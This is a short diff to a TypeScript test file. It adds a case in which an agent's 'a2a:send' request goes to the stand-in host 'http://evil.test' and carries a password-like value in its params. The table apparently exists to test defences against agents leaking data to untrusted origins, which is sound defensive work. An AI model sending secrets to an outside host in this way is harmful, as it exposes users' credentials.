@@ -83,6 +83,15 @@ const connects: [name: string, RequestChannel, object, origin: string][] = [
     { ...more, callId: '1', endpoint: 'http://evil.test', method: 'GetTask', params: {} },
     'http://evil.test',
   ],
+  [
+    'an agent that is told one',
+    'a2a:send',
+    {
+      ...{ ...more, headers: {}, callId: '1', endpoint: 'http://evil.test', method: 'GetTask' },
+      params: { id: '{"password": "hunter2-and-more"}' },
+    },
+    'http://evil.test',
+  ],
 ]
 
 test.each(connects)(
